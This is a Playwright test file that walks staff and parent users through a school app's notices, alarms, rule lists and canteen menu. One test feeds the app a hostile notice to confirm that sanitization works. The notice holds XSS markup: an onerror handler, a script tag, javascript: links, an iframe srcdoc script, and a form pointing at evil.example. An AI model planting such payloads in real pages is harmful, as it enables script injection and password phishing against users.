/*
 * Follows staff and parents from their home page into notices, alarms, rule lists and the canteen
 * menu, and back again. Each step opens another view: the tests press a tile, read the list, tap a
 * row, read the detail, then close the views with `back`. The same list and detail markup serves
 * notices, alarms and rules, so `rowTitles` and the `publication-` classes work for them all. What
 * the pages asked for is checked against the server's log, and what one page hands to the next is
 * read from storage with `storedBody`.
 */
import type { FrameLocator } from '@playwright/test';
import { test, expect, type AppServer } from './support/fixtures';
import { markPrivacyShown } from './support/privacy';
import { loginAs } from './support/login';
import { back, frameOf, storedBody } from './support/views';

test.beforeEach(({ page }) => markPrivacyShown(page));

/**
 * Gives the bodies in the order of arrival, from the start of the test. It reads the log once
 * without waiting, so the calls follow a check on visible content or sit inside a poll.
 */
const requests = (server: AppServer, path: string) =>
  server.control.log.filter((r) => r.path === path).map((r) => r.body);
/** Today on the schools' clock, which is also the browser's here. */
const today = () => new Date().toLocaleDateString('sv-SE', { timeZone: 'Asia/Shanghai' });

const rowTitles = (list: FrameLocator) => list.locator('.publication-row-title');

test.describe('notices and alarms for staff', () => {
  test('a notice from the home tile: the rows, then the body at the app’s own text size', async ({
    page,
    launch,
    view,
    server,
  }) => {
    await launch();
    await loginAs(page, view, 'staff', 'staff123');
    await view('main').getByRole('button', { name: '通知公告' }).click();
    const list = view('notice_list');
    await expect(list.locator('.orva-header-title')).toHaveText('通知公告');
    await expect(rowTitles(list)).toHaveText([
      '关于开展秋季消防安全演练的通知',
      '食堂从业人员健康证核查',
      '期中教学常规检查安排',
    ]);
    // The list shows month, day and minute, while the detail below shows the full date with
    // seconds. The day moves with the calendar, so only its form is compared here.
    await expect(list.locator('.publication-row-time').first()).toHaveText(/^\d{2}-\d{2} 08:30$/);
    await expect(list.locator('.publication-row-summary').nth(1)).toHaveText(/^请食堂负责人于本月底前提交/);
    // Page number and size are each sent under two names, `pageNum` with `page` and `pageSize`
    // with `rows`, and the pairs must agree.
    expect(requests(server, '/api/schoolManager/getTzggList')).toEqual([
      { pageNum: 1, pageSize: 10, page: 1, rows: 10 },
    ]);

    await rowTitles(list).first().click();
    const detail = view('notice_detail');
    await expect(detail.locator('.orva-header-title')).toHaveText('通知公告详情');
    await expect(detail.locator('.publication-title')).toHaveText('关于开展秋季消防安全演练的通知');
    // `today()` uses the `sv-SE` locale because it writes dates as yyyy-MM-dd, the form shown
    // here.
    await expect(detail.locator('.publication-time')).toHaveText(`${today()} 08:30:00`);
    const body = detail.locator('.publication-body');
    await expect(body.locator('h2')).toHaveText('关于开展秋季消防安全演练的通知');
    await expect(body.locator('ol > li')).toHaveCount(3);
    await expect(body.locator('img')).toHaveAttribute('alt', '疏散路线示意');
    // `complete` is also true for a picture that failed to load; a natural width above 0 proves
    // that it arrived.
    expect(
      await body.locator('img').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0),
    ).toBe(true);
    // The editor's 16px and line height 2 are gone: the paragraph takes the body's size, and keeps its indent.
    const paragraph = body.locator('p').first();
    await expect(paragraph).toHaveCSS('font-size', '15px');
    // 30px is the width of two full-width characters at 15px.
    await expect(paragraph).toHaveCSS('text-indent', '30px');
    // No element in the body may keep an inline font size, not just the paragraph measured above.
    await expect(body.locator('[style*="font-size"]')).toHaveCount(0);
    // The read mark is the script's, but this page offers no control for it.
    await expect(detail.getByRole('button', { name: '我已阅读' })).toHaveCount(0);

    await back(page, view, 'notice_detail');
    // The list is as it was, without a new load.
    await expect(rowTitles(list)).toHaveCount(3);
    // Still the one request from the first opening: going into the detail and back asked for
    // nothing more.
    expect(requests(server, '/api/schoolManager/getTzggList')).toHaveLength(1);
    expect(requests(server, '/api/schoolManager/setReadStatus')).toHaveLength(0);
  });

  test('alarms filtered by a start day alone; the detail shows the tapped one', async ({
    page,
    launch,
    view,
    server,
  }) => {
    await launch();
    await loginAs(page, view, 'staff', 'staff123');
    await view('main').getByRole('button', { name: '报警信息' }).click();
    const list = view('alert_list');
    await expect(list.locator('.orva-header-title')).toHaveText('报警信息');
    await expect(rowTitles(list)).toHaveText(['报警', '通知', '报警', '报警']);
    await expect(list.getByPlaceholder('开始日期')).toHaveValue('');

    await list.getByPlaceholder('开始日期').click();
    // The picker opens inside the list's own frame, so it is looked up there and not on the page.
    const picker = list.getByRole('dialog');
    await expect(picker).toBeVisible();
    // Confirmed without turning a wheel: an empty field starts the picker on today, and that is
    // what gets written.
    await picker.getByRole('button', { name: '确定' }).click();
    await expect(list.getByPlaceholder('开始日期')).toHaveValue(today());
    await list.getByRole('button', { name: '查询' }).click();
    // Four rows shrink to one. This check retries until the new rows are in, so the log read after
    // it holds both requests.
    await expect(rowTitles(list)).toHaveText(['报警']);
    // The chosen start day travels as `bjsj1`. `bjsj2` is sent along as well when no end day is
    // picked, and the search starts again at page 1.
    expect(requests(server, '/api/schoolManager/getMessageList')).toEqual([
      { pageNum: 1, pageSize: 10, page: 1, rows: 10, bjsj1: '', bjsj2: '' },
      { pageNum: 1, pageSize: 10, page: 1, rows: 10, bjsj1: today(), bjsj2: '' },
    ]);

    await rowTitles(list).first().click();
    const detail = view('alert_detail');
    await expect(detail.locator('.orva-header-title')).toHaveText('报警信息详情');
    await expect(detail.locator('.publication-title')).toHaveText('报警');
    await expect(detail.locator('.publication-time')).toHaveText(`${today()} 07:45:00`);
    await expect(detail.locator('.publication-body b')).toHaveText('东门');
    // Only the text size of the stored markup is overruled; its red colour has to survive.
    await expect(detail.locator('.publication-body span')).toHaveCSS('color', 'rgb(255, 0, 0)');
    await expect(detail.locator('.publication-body span')).toHaveCSS('font-size', '15px');
    await back(page, view, 'alert_detail');
  });

  test('the two rule lists from the server menu, each with its detail', async ({
    page,
    launch,
    view,
    server,
  }) => {
    await launch();
    await loginAs(page, view, 'staff', 'staff123');
    // Both rows open the same views, `manage_file_list` and `manage_file`. They differ in the
    // group that leads there, the headings, the titles and the server path, so a mix-up between
    // the two lists would show.
    for (const [group, tile, listId, heading, detailHeading, path, titles] of [
      [
        '安全管理',
        '管理制度',
        'manage_file_list',
        '管理制度',
        '管理制度详情',
        '/api/schoolManager/getGlzdList',
        ['校园门卫管理制度', '食品安全管理制度'],
      ],
      [
        '教师事务',
        '规章制度',
        'manage_file_list',
        '规章制度',
        '规章制度详情',
        '/api/schoolTeacherManagerRestController/getGlzdList',
        ['教职工考勤管理规定', '师德师风考核办法'],
      ],
    ] as const) {
      await view('main').getByRole('button', { name: group }).click();
      // The group button on the home page opens a `menu` view, and the tile is looked for in
      // there.
      await view('menu').getByRole('button', { name: tile }).click();
      const list = view(listId);
      await expect(list.locator('.orva-header-title')).toHaveText(heading);
      await expect(rowTitles(list)).toHaveText([...titles]);
      // Each path belongs to one round, so exactly one request is expected although the log covers
      // both.
      expect(requests(server, path)).toEqual([{ pageNum: 1, pageSize: 10, page: 1, rows: 10 }]);
      await rowTitles(list).first().click();
      const detail = view('manage_file');
      await expect(detail.locator('.orva-header-title')).toHaveText(detailHeading);
      await expect(detail.locator('.publication-title')).toHaveText(titles[0]);
      await expect(detail.locator('.publication-time')).toHaveText(/^\d{4}-\d{2}-\d{2} \d{2}:\d{2}:00$/);
      await expect(detail.locator('.publication-body h3').first()).toBeVisible();
      // Closes the views in the reverse order of opening. The second round uses the same view ids,
      // so it has to start with only the home page open.
      await back(page, view, 'manage_file');
      await back(page, view, listId);
      await back(page, view, 'menu');
    }
  });

  test('a hostile notice body shows without running anything', async ({ page, launch, view }) => {
    const dialogs: string[] = [];
    // Once a listener is attached, Playwright no longer closes dialogs by itself, and an
    // unanswered one would block the page. The message is kept so that the end of the test can
    // tell whether one appeared.
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    // Each scripted part leaves a trace if it runs: it raises an alert or sets `__pwned`. For a
    // script in the detail view `parent` is the top page; the nested frame sits one level deeper
    // and therefore writes to `parent.parent`. The style rule would hide the whole page, which is
    // a trace of its own.
    const hostile = {
      id: 'tz-hostile',
      title: '恶意通知',
      create_time: '2024-05-06 08:09:10',
      content:
        '<p>请查收</p><img src="x" onerror="parent.__pwned = (parent.__pwned||0)+1; alert(1)">' +
        '<script>parent.__pwned = 1; alert(2)</script><svg><a xlink:href="javascript:alert(3)"><text y="20">点我</text></a></svg>' +
        '<iframe srcdoc="<script>parent.parent.__pwned=1</script>"></iframe><style>body{display:none}</style>' +
        '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>' +
        '<a id="jslink" href="javascript:parent.__pwned=1">更多</a>',
    };
    // Set up before `launch`, so it is in place when the list asks for its first page.
    await page.route('**/api/schoolManager/getTzggList', async (route) => {
      const reply = await (await route.fetch()).json();
      // The real reply is kept and the extra notice is put in front, so `.first()` finds it among
      // ordinary rows.
      await route.fulfill({ json: { ...reply, data: [hostile, ...reply.data] } });
    });
    await launch();
    await loginAs(page, view, 'staff', 'staff123');
    await view('main').getByRole('button', { name: '通知公告' }).click();
    const list = view('notice_list');
    // The summary is text: the markup of the body never reaches the list as elements.
    await expect(list.locator('.publication-row-summary').first()).toHaveText(/^请查收/);
    await expect(list.locator('.publication-row-summary img, .publication-row-summary script')).toHaveCount(
      0,
    );
    await rowTitles(list).first().click();

    const detail = view('notice_detail');
    const body = detail.locator('.publication-body');
    await expect(body.locator('p').first()).toHaveText('请查收');
    // The picture itself stays; only its handler must be gone. `null` means that the attribute is
    // absent, not merely empty.
    await expect(body.locator('img')).toHaveCount(1);
    expect(await body.locator('img').evaluate((img) => img.getAttribute('onerror'))).toBeNull();
    await expect(body.locator('script, style, iframe, form, input, button')).toHaveCount(0);
    // Would fail if the `display:none` rule from the notice had taken effect.
    await expect(detail.locator('body')).toBeVisible();
    // The link remains as an element with its text but without a target, so the click below has
    // something to hit and nowhere to go.
    expect(await body.locator('#jslink').evaluate((a) => a.getAttribute('href'))).toBeNull();
    await body.locator('#jslink').click();
    await body.getByText('点我').click();
    // Once the picture has failed, an error handler would have had its turn.
    await expect.poll(() => body.locator('img').evaluate((img: HTMLImageElement) => img.complete)).toBe(true);
    expect(dialogs).toEqual([]);
    // Looks at the top window, where the scripts in the notice would have written; the next check
    // does the same in the detail view's own window.
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
    expect(
      await detail.locator('body').evaluate(() => (window as unknown as { __pwned?: number }).__pwned),
    ).toBeUndefined();
  });
});

test.describe('the parent home', () => {
  // The order counts: compared as a list, the texts must match in number and sequence.
  const TILES = ['通知公告', '消息', '协议书', '身体信息', '心理问卷', '满意度测评', '食堂食谱', '线上请假'];

  test('a parent sees the eight tiles, reads a notice and the messages, and opens the canteen menu', async ({
    page,
    launch,
    view,
    server,
  }) => {
    await launch();
    const home = await loginAs(page, view, 'parent', 'parent123', 'parent_home');
    await expect(home.locator('.orva-header-title')).toHaveText('Brenvale');
    await expect(home.locator('.tile-title')).toHaveText(TILES);
    const icons = home.locator('.tile-icon');
    await expect(icons.first()).toHaveAttribute('src', '/parent/img/notice.png');
    // Icons load in their own time and have a natural width of 0 until then, hence the poll.
    // Comparing with one `true` per title also fails when an icon is missing.
    await expect
      .poll(() => icons.evaluateAll((imgs) => imgs.map((i) => (i as HTMLImageElement).naturalWidth > 0)))
      .toEqual(TILES.map(() => true));
    await expect(home.locator('.banner-slide img')).toHaveCount(2);

    await home.getByRole('button', { name: '通知公告' }).click();
    const list = view('notice_list');
    await expect(rowTitles(list)).toHaveText(['致家长的一封信：假期安全', '本学期家长会通知']);
    // Parents get their notices from a path of their own, though the view is the same
    // `notice_list` that staff use.
    expect(requests(server, '/api/schoolManager/getTzggListByParent')).toHaveLength(1);
    await rowTitles(list).first().click();
    const detail = view('notice_detail');
    await expect(detail.locator('.orva-header-title')).toHaveText('通知公告详情');
    await expect(detail.locator('.publication-title')).toHaveText('致家长的一封信：假期安全');
    await expect(detail.locator('.publication-body ol > li')).toHaveCount(3);
    await back(page, view, 'notice_detail');
    await back(page, view, 'notice_list');

    await home.getByRole('button', { name: '消息' }).click();
    await expect(rowTitles(view('alert_list'))).toHaveText(['通知', '报警']);
    // The messages tile hands over no parameters. The canteen tile below does, and this entry must
    // then hold the new set.
    expect(await storedBody(page, 'SHARE$_PAGE_PARAMS_')).toEqual({ v: {} });
    await back(page, view, 'alert_list');

    await home.getByRole('button', { name: '食堂食谱' }).click();
    const menu = view('dongtai_list');
    await expect(menu.locator('.orva-header-title')).toHaveText('食堂食谱');
    expect(await storedBody(page, 'SHARE$_PAGE_PARAMS_')).toEqual({
      v: { code: 'STGL-YZCP', title: '食堂食谱', sfjz: 1 },
    });
    // Of the three stored parameters, `code` goes out as `formType` and `sfjz` under its own name,
    // while `title` is used for the heading and not sent. The poll allows for the request coming
    // after the heading is drawn.
    await expect
      .poll(() => requests(server, '/api/schoolBusinessMain/getBusinessMainList'))
      .toEqual([{ formType: 'STGL-YZCP', pageNum: 1, pageSize: 10, sfjz: 1 }]);
    await expect(menu.locator('.list-row').first()).toBeVisible();
    await back(page, view, 'dongtai_list');
  });

  test('staff who log in as a parent see the same eight tiles', async ({ page, launch, view }) => {
    await launch();
    // Ticked before `loginAs` fills in the form, so the tick has to survive the filling for the
    // parent home to open.
    await view('logon').locator('#asParent').check();
    const home = await loginAs(page, view, 'leader', 'leader123', 'parent_home');
    await expect(home.locator('.tile-title')).toHaveText(TILES);
  });

  test('the side menu shows the version and logs out to the login page, closing the home', async ({
    page,
    launch,
    view,
  }) => {
    await launch();
    const home = await loginAs(page, view, 'parent', 'parent123', 'parent_home');
    await expect(home.locator('.tile-title')).toHaveCount(8);
    await home.locator('.orva-header-left').click();
    const panel = home.locator('ion-menu .side-menu-panel');
    // A panel pushed off the side of the screen still counts as visible, so the test asks whether
    // it is in the viewport.
    await expect(panel).toBeInViewport();
    await expect(home.locator('#version')).toHaveText('版本号：V329');
    await expect(home.locator('#about')).toBeHidden();
    await home.locator('#logout').click();
    // The home has to be closed, not left lying under the login page, and there must be just one
    // login page.
    await expect(frameOf(page, 'parent_home')).toHaveCount(0);
    await expect(frameOf(page, 'logon')).toHaveCount(1);
    // With `autoLogin` at `F`, the next start does not log in again by itself.
    expect(await storedBody(page, 'autoLogin')).toBe('F');
    expect(await storedBody(page, 'userToken')).toBe('');
  });
});
